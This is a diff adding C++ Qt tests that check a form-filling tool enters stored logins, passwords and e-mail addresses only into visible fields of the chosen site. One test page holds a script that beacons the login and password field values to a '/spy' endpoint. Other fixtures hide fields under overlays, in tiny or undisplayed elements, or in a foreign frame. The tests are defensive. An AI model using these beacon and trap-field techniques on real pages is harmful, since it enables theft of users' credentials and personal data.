@@ -5,7 +5,12 @@
 // builds after it loaded, the engine's user name and password only in
 // fields the user really sees on the engine's own site (a page of hidden
 // fields, one trick a row), and sending only after the program filled the
-// form.
+// form. Nothing leaves that the user did not see: the link marks never
+// reach what a page sends (its own scripted submit included), the secrets
+// only for a stored engine the box shows, personal values only into
+// fields in sight, a visibility check no page policy switches off, forms in
+// shadow roots asked about as any other, none of it into a frame of another
+// host.
 
 #include <QDialog>
 #include <QLabel>
@@ -58,9 +63,25 @@ class TestEditorFill : public QObject {
   void secretsOnlyWhereTheUserSeesThem();
   void sendingOnlyAfterTheFill_data();
   void sendingOnlyAfterTheFill();
+  void scriptedSubmitSendsNoCaption_data();
+  void scriptedSubmitSendsNoCaption();
+  void secretsOnlyForTheChosenStoredEngine_data();
+  void secretsOnlyForTheChosenStoredEngine();
+  void personalValuesOnlyWhereSeen_data();
+  void personalValuesOnlyWhereSeen();
+  void aPagePolicyCannotBlindTheCheck_data();
+  void aPagePolicyCannotBlindTheCheck();
+  void shadowFormsAndForeignFrames_data();
+  void shadowFormsAndForeignFrames();
 
  private:
   bool loadPage(const QByteArray& html, int engine);
+  bool loadResponse(const FarmResponse& response, int engine);
+  // Clicks the middle of the element the script names (a script, so that
+  // elements inside shadow roots and frames can be reached).
+  void clickWhere(const QString& elementScript);
+  // Waits until the page's own beacon has sent `more` further requests.
+  bool beaconsAfter(int more);
   void drop(int section, int item, const QString& selector);
   // Presses the form's submit button as the user does and waits for the
   // question (the runner answers it), a box, or what the farm receives.
@@ -86,8 +107,9 @@ void TestEditorFill::init() {
   {
     RowBatch batch;
     editortests::addValueTree(*m_data);
-    const QList<QPair<const char*, int>> generic = {
-        {"url", 1}, {"title", 0}, {"desc", 32}, {"login", 49}, {"pw", 50}};
+    const QList<QPair<const char*, int>> generic = {{"url", 1},    {"title", 0},     {"desc", 32},
+                                                    {"login", 49}, {"pw", 50},       {"email", 7},
+                                                    {"name", 4},   {"keywords", 14}, {"cat", 39}};
     int id = 1;
     for (const auto& g : generic)
       DataFixture::addRow(m_data->dbFolder(), QStringLiteral("Gpa.dat"),
@@ -105,6 +127,8 @@ void TestEditorFill::init() {
                         {"PrjDes", kDescription},
                         {"PrjUna", "kunde"},
                         {"PrjUpa", "Geheim-Wort"},
+                        {"PrjEma", "post@seife.example"},
+                        {"PrjLna", "Seifensieder"},
                         {"PrjMan", 0}});
   }
   QVERIFY(m_data->start());
@@ -163,6 +187,37 @@ bool TestEditorFill::loadPage(const QByteArray& html, int engine) {
     m_box->LoadMachine();
   }
   return m_h->sync();
+}
+
+bool TestEditorFill::loadResponse(const FarmResponse& response, int engine) {
+  m_h->farm.on("/add.html", response);
+  if (!m_h->loadUrl(m_h->farm.url("/add.html")) || !m_h->analyse()) return false;
+  m_box->ResetForPage();
+  if (engine == 0) {
+    m_box->NewFromPage();
+  } else {
+    if (!Data->MchTbl->locate(QStringLiteral("MchInd"), {engine})) return false;
+    m_box->LoadMachine();
+  }
+  return m_h->sync();
+}
+
+void TestEditorFill::clickWhere(const QString& elementScript) {
+  const QStringList xy =
+      m_h->eval(QStringLiteral("(function(){ var e = %1; e.scrollIntoView({block: 'center'});"
+                               " var r = e.getBoundingClientRect();"
+                               " return (r.left + r.width / 2) + ',' + (r.top + r.height / 2); })()")
+                    .arg(elementScript))
+          .toString()
+          .split(u',');
+  const QPoint at(qRound(xy.value(0).toDouble()), qRound(xy.value(1).toDouble()));
+  QWidget* target = m_h->view->focusProxy() ? m_h->view->focusProxy() : m_h->view.get();
+  QTest::mouseClick(target, Qt::LeftButton, Qt::NoModifier, at);
+}
+
+bool TestEditorFill::beaconsAfter(int more) {
+  const int now = static_cast<int>(m_h->farm.requestsTo("/spy").size());
+  return WaitUntil([&] { return m_h->farm.requestsTo("/spy").size() >= now + more; });
 }
 
 void TestEditorFill::drop(int section, int item, const QString& selector) {
@@ -471,6 +526,270 @@ void TestEditorFill::sendingOnlyAfterTheFill() {
   const FarmRequest got = m_h->farm.lastTo("/cgi/log.cgi");
   QCOMPARE(got.formText("url"), QByteArray("http://seife.example/"));
   QCOMPARE(got.formText("title"), QByteArray("Seifen"));
+}
+
+// ---------------------------------------------------------------- nothing unseen leaves
+
+void TestEditorFill::scriptedSubmitSendsNoCaption_data() {
+  QTest::addColumn<bool>("editing");
+  QTest::newRow("browse mode") << false;
+  QTest::newRow("edit mode, nothing changed") << true;
+}
+
+void TestEditorFill::scriptedSubmitSendsNoCaption() {
+  QFETCH(bool, editing);
+  // The page's button sends the form by the page's own script: no submit
+  // event, no question.
+  const QByteArray html =
+      "<!DOCTYPE html><html><head><meta charset='utf-8'><title>Eintragen</title></head><body>"
+      "<form id='add' action='/cgi/log.cgi' method='post'><input name='url'><input name='title'>"
+      "<input name='email'><textarea name='desc'></textarea><input name='keywords'>"
+      "<select name='cat'><option value='rechner'>Rechner</option><option value='sport'>Sport</option>"
+      "</select><input type='button' id='own' value='Senden' onclick='this.form.submit()'></form>"
+      "</body></html>";
+  QVERIFY(loadPage(html, 5));
+  TNuvaHtmlForm* form = m_h->doc->Forms(0);
+  for (const char* name : {"url", "title", "email", "desc", "keywords"})
+    QVERIFY2(form->FindElement(TFormParamType::fptText, QString::fromLatin1(name))->IsLinked(), name);
+  QVERIFY(form->FindElement(TFormParamType::fptEnum, QStringLiteral("cat"))->IsLinked());
+  m_h->doc->SetEditing(editing);
+  QVERIFY(m_h->sync());
+  // The linked fields show they are linked, by their colour.
+  QCOMPARE(value("#add [name=title]", QStringLiteral("style.backgroundColor")),
+           QStringLiteral("rgb(0, 255, 0)"));
+  m_h->click(QStringLiteral("#own"));
+  QVERIFY(WaitUntil([&] { return m_h->farm.requestsTo("/cgi/log.cgi").size() == 1; }));
+  const FarmRequest got = m_h->farm.lastTo("/cgi/log.cgi");
+  // What the page had: empty fields and its own first option; no caption.
+  QCOMPARE(got.body, QByteArray("url=&title=&email=&desc=&keywords=&cat=rechner"));
+  QVERIFY(m_sendAllowed.isEmpty());
+}
+
+void TestEditorFill::secretsOnlyForTheChosenStoredEngine_data() {
+  QTest::addColumn<int>("engine");  // 0: a new engine made from the page
+  QTest::addColumn<int>("boxShows");
+  QTest::addColumn<bool>("secrets");
+  QTest::addColumn<QString>("note");
+  QTest::newRow("no engine chosen (\"--\"): a new one from the page")
+      << 0 << 0 << false << "keine gespeicherte Suchmaschine";
+  QTest::newRow("the stored engine the box shows, its own site") << 5 << 5 << true << "";
+  QTest::newRow("the box shows another engine") << 5 << 6 << false << "keine gespeicherte Suchmaschine";
+}
+
+void TestEditorFill::secretsOnlyForTheChosenStoredEngine() {
+  QFETCH(int, engine);
+  QFETCH(int, boxShows);
+  QFETCH(bool, secrets);
+  QFETCH(QString, note);
+  m_box->ChosenEngineId = [boxShows] { return boxShows; };
+  m_h->farm.on("/spy", EngineFarm::html("ok"));
+  // The page's script tells another host what stands in its fields, again
+  // and again, before anything is sent.
+  const QByteArray spy = "http://localhost:" + QByteArray::number(m_h->farm.port()) + "/spy";
+  const QByteArray html = page(
+      "<input name='login'><input type='password' name='pw'>"
+      "<script>var n = 0; setInterval(function () { var f = document.forms[0];"
+      " new Image().src = '" +
+      spy +
+      "?n=' + (++n) + '&u=' + encodeURIComponent(f.login.value) +"
+      " '&p=' + encodeURIComponent(f.pw.value); }, 40);</script>");
+  QVERIFY(loadPage(html, engine));
+  QVERIFY(beaconsAfter(2));
+  m_step = TSubmitState::ssFillProjectData;
+  press(QStringLiteral("#add [name=go]"));
+  QCOMPARE(m_notes.size(), 1);
+  QVERIFY2(note.isEmpty() ? m_notes.first().isEmpty() : m_notes.first().contains(note),
+           qPrintable(m_notes.first()));
+  QCOMPARE(value("#add [name=url]"), QStringLiteral("http://seife.example/"));
+  QVERIFY(beaconsAfter(3));
+  m_step = TSubmitState::ssSubmitData;
+  press(QStringLiteral("#add [name=go]"));
+  QVERIFY(WaitUntil([&] { return m_h->farm.requestsTo("/cgi/log.cgi").size() == 1; }));
+  // What every host received.
+  const FarmRequest got = m_h->farm.lastTo("/cgi/log.cgi");
+  QCOMPARE(got.formText("login"), QByteArray(secrets ? "kunde" : ""));
+  QCOMPARE(got.formText("pw"), QByteArray(secrets ? "Geheim-Wort" : ""));
+  bool spied = false;
+  for (const FarmRequest& r : m_h->farm.requestsTo("/spy")) {
+    QCOMPARE(r.host.left(9), QByteArray("localhost"));
+    spied = spied || r.queryText("p") == "Geheim-Wort" || r.queryText("u") == "kunde";
+  }
+  // The engine's own page may read what it gets; no other page gets it.
+  QCOMPARE(spied, secrets);
+  for (const FarmRequest& r : m_h->farm.requests())
+    QVERIFY2(!r.target.contains("Benutzer") && !r.target.contains("Passwort") && !r.body.contains("Passwort"),
+             r.target.constData());
+}
+
+void TestEditorFill::personalValuesOnlyWhereSeen_data() {
+  QTest::addColumn<QByteArray>("email");  // the e-mail field as the page shows it
+  QTest::addColumn<bool>("received");
+  const QByteArray field = "<input name='email'";
+  QTest::newRow("in sight") << QByteArray(field + ">") << true;
+  QTest::newRow("in a block that is not shown")
+      << QByteArray("<div style='display:none'>" + field + "></div>") << false;
+  QTest::newRow("2 x 2 pixels") << QByteArray(field + " style='width:2px;height:2px;padding:0;border:0'>")
+                                << false;
+  QTest::newRow("under an overlay")
+      << QByteArray(
+             "<div style='position:relative'>" + field +
+             "><div style='position:absolute;left:0;top:0;right:0;bottom:0;background:#fff'></div></div>")
+      << false;
+}
+
+void TestEditorFill::personalValuesOnlyWhereSeen() {
+  QFETCH(QByteArray, email);
+  QFETCH(bool, received);
+  QVERIFY(loadPage(page("<input name='title'><input name='name'>" + email), 5));
+  QVERIFY(m_h->doc->Forms(0)->FindElement(TFormParamType::fptText, QStringLiteral("email"))->IsLinked());
+  m_step = TSubmitState::ssFillProjectData;
+  press(QStringLiteral("#add [name=go]"));
+  QCOMPARE(m_notes.size(), 1);
+  if (received)
+    QVERIFY2(m_notes.first().isEmpty(), qPrintable(m_notes.first()));
+  else
+    QVERIFY2(m_notes.first().contains(QStringLiteral("Leer bleiben: email")), qPrintable(m_notes.first()));
+  m_step = TSubmitState::ssSubmitData;
+  press(QStringLiteral("#add [name=go]"));
+  QVERIFY(WaitUntil([&] { return m_h->farm.requestsTo("/cgi/log.cgi").size() == 1; }));
+  const FarmRequest got = m_h->farm.lastTo("/cgi/log.cgi");
+  QCOMPARE(got.formText("email"), QByteArray(received ? "post@seife.example" : ""));
+  // The fields in sight are filled as ever.
+  QCOMPARE(got.formText("title"), QByteArray("Seifen"));
+  QCOMPARE(got.formText("name"), QByteArray("Seifensieder"));
+}
+
+void TestEditorFill::aPagePolicyCannotBlindTheCheck_data() {
+  QTest::addColumn<QByteArray>("css");
+  QTest::addColumn<QByteArray>("wrapped");  // the password field as the page shows it
+  QTest::addColumn<bool>("secret");
+  const QByteArray pw = "<input type='password' name='pw'>";
+  QTest::newRow("nothing over the field") << QByteArray() << pw << true;
+  QTest::newRow("an overlay that lets the mouse through")
+      << QByteArray(
+             ".wrap{position:relative}.cover{position:absolute;left:0;top:0;right:0;bottom:0;"
+             "background:#fff;pointer-events:none}")
+      << QByteArray("<div class='wrap'>" + pw + "<div class='cover'></div></div>") << false;
+  QTest::newRow("the same, !important")
+      << QByteArray(
+             ".wrap{position:relative}#c.cover{position:absolute;left:0;top:0;right:0;bottom:0;"
+             "background:#fff;pointer-events:none !important}")
+      << QByteArray("<div class='wrap'>" + pw + "<div class='cover' id='c'></div></div>") << false;
+  QTest::newRow("a pseudo-element over the field")
+      << QByteArray(
+             ".wrap{position:relative}.wrap::after{content:'';position:absolute;left:0;top:0;"
+             "right:0;bottom:0;background:#fff;pointer-events:none}")
+      << QByteArray("<div class='wrap'>" + pw + "</div>") << false;
+}
+
+void TestEditorFill::aPagePolicyCannotBlindTheCheck() {
+  QFETCH(QByteArray, css);
+  QFETCH(QByteArray, wrapped);
+  QFETCH(bool, secret);
+  // A page whose policy takes styles only from its own files: no style
+  // element of the program, no inline style.
+  m_h->farm.on("/cover.css", EngineFarm::typed(css, "text/css"));
+  const QByteArray html =
+      "<!DOCTYPE html><html><head><meta charset='utf-8'><title>Eintragen</title>"
+      "<link rel='stylesheet' href='/cover.css'></head><body>"
+      "<form id='add' action='/cgi/log.cgi' method='post'><input name='url'><input name='login'>" +
+      wrapped + "<input type='submit' name='go' value='Eintragen'></form></body></html>";
+  QVERIFY(loadResponse(EngineFarm::html(html).header("Content-Security-Policy", "style-src 'self'"), 5));
+  QVERIFY(m_h->doc->Forms(0)->FindElement(TFormParamType::fptText, QStringLiteral("pw"))->IsLinked());
+  m_step = TSubmitState::ssFillProjectData;
+  press(QStringLiteral("#add [name=go]"));
+  // The page's styles are as they were: no style of the program is left,
+  // the cover still lets the mouse through.
+  QCOMPARE(
+      m_h->eval("document.adoptedStyleSheets.length + document.querySelectorAll('style').length").toInt(), 0);
+  if (css.contains(".cover"))
+    QCOMPARE(m_h->eval("getComputedStyle(document.querySelector('.cover')).pointerEvents + '|' +"
+                       " document.querySelector('.cover').getAttribute('style')")
+                 .toString(),
+             QStringLiteral("none|null"));
+  m_step = TSubmitState::ssSubmitData;
+  press(QStringLiteral("#add [name=go]"));
+  QVERIFY(WaitUntil([&] { return m_h->farm.requestsTo("/cgi/log.cgi").size() == 1; }));
+  const FarmRequest got = m_h->farm.lastTo("/cgi/log.cgi");
+  QCOMPARE(got.formText("pw"), QByteArray(secret ? "Geheim-Wort" : ""));
+  QCOMPARE(got.formText("login"), QByteArray("kunde"));
+}
+
+void TestEditorFill::shadowFormsAndForeignFrames_data() {
+  QTest::addColumn<bool>("frame");
+  QTest::newRow("a form in a shadow root") << false;
+  QTest::newRow("a form in a frame of another host") << true;
+}
+
+void TestEditorFill::shadowFormsAndForeignFrames() {
+  QFETCH(bool, frame);
+  const QByteArray form =
+      "<form id='sf' action='/cgi/log.cgi' method='post'><input name='url'><input name='title'>"
+      "<input name='login'><input type='password' name='pw'>"
+      "<input type='submit' name='go' value='Eintragen' style='width:120px;height:30px'></form>";
+  if (frame) {
+    // The engine's page holds the form of another host in a frame.
+    m_h->farm.on("/frame.html",
+                 EngineFarm::html("<!DOCTYPE html><html><body style='margin:0'>" + form +
+                                  "<script>window.addEventListener('message', function (e) {"
+                                  " if (e.data !== 'senden') return; var f = document.forms[0];"
+                                  " f.url.value = 'http://selbst.example/'; f.requestSubmit(); });"
+                                  "parent.postMessage('bereit', '*');</script></body></html>"));
+    const QByteArray other = "http://localhost:" + QByteArray::number(m_h->farm.port()) + "/frame.html";
+    QVERIFY(
+        loadPage("<!DOCTYPE html><html><head><meta charset='utf-8'><title>Rahmen</title></head><body>"
+                 "<script>window.addEventListener('message', function () { window.frameReady = true; });"
+                 "</script><iframe id='f' src='" +
+                     other + "' style='width:600px;height:200px;border:0'></iframe></body></html>",
+                 5));
+    QVERIFY(WaitUntil([&] { return m_h->eval("!!window.frameReady").toBool(); }));
+    QVERIFY(m_h->analyse());
+    // The frame's form is no form of the engine's page: nothing of the
+    // project goes into it.
+    QCOMPARE(m_h->doc->FormCount(), 0);
+    // The frame sends its form (the frame's document cannot be reached from
+    // the page, nor clicked into reliably without a screen).
+    m_h->eval("document.getElementById('f').contentWindow.postMessage('senden', '*'); true");
+    QVERIFY(WaitUntil([&] { return m_h->farm.requestsTo("/cgi/log.cgi").size() == 1; }));
+    const FarmRequest got = m_h->farm.lastTo("/cgi/log.cgi");
+    QCOMPARE(got.formText("url"), QByteArray("http://selbst.example/"));
+    QCOMPARE(got.formText("login"), QByteArray(""));
+    QCOMPARE(got.formText("pw"), QByteArray(""));
+    QVERIFY(m_sendAllowed.isEmpty());
+    return;
+  }
+  const QByteArray html =
+      "<!DOCTYPE html><html><head><meta charset='utf-8'><title>Schatten</title></head><body>"
+      "<div id='host'></div><script>document.getElementById('host').attachShadow({mode: 'open'})"
+      ".innerHTML = \"" +
+      form + "\";</script></body></html>";
+  QVERIFY(loadPage(html, 5));
+  // Read and linked as a form of the page.
+  QCOMPARE(m_h->doc->FormCount(), 1);
+  TNuvaHtmlForm* shadow = m_h->doc->Forms(0);
+  for (const char* name : {"url", "title", "login", "pw"})
+    QVERIFY2(shadow->FindElement(TFormParamType::fptText, QString::fromLatin1(name))->IsLinked(), name);
+  const QString button =
+      QStringLiteral("document.getElementById('host').shadowRoot.querySelector('[name=go]')");
+  // Its submit asks, and the first press only fills.
+  m_step = TSubmitState::ssSubmitData;
+  clickWhere(button);
+  QVERIFY(WaitUntil([&] { return m_sendAllowed.size() == 1; }));
+  QCOMPARE(m_sendAllowed.first(), false);
+  QVERIFY(m_h->sync());
+  QCOMPARE(m_h->farm.requestsTo("/cgi/log.cgi").size(), 0);
+  QCOMPARE(
+      m_h->eval("document.getElementById('host').shadowRoot.querySelector('[name=title]').value").toString(),
+      QStringLiteral("Seifen"));
+  clickWhere(button);
+  QVERIFY(WaitUntil([&] { return m_h->farm.requestsTo("/cgi/log.cgi").size() == 1; }));
+  QCOMPARE(m_sendAllowed.size(), 2);
+  const FarmRequest got = m_h->farm.lastTo("/cgi/log.cgi");
+  QCOMPARE(got.formText("url"), QByteArray("http://seife.example/"));
+  QCOMPARE(got.formText("title"), QByteArray("Seifen"));
+  QCOMPARE(got.formText("login"), QByteArray("kunde"));
+  QCOMPARE(got.formText("pw"), QByteArray("Geheim-Wort"));
+  QCOMPARE(m_manualSubmits, 1);
 }
 
 NUVA_BROWSER_TEST_MAIN(TestEditorFill)
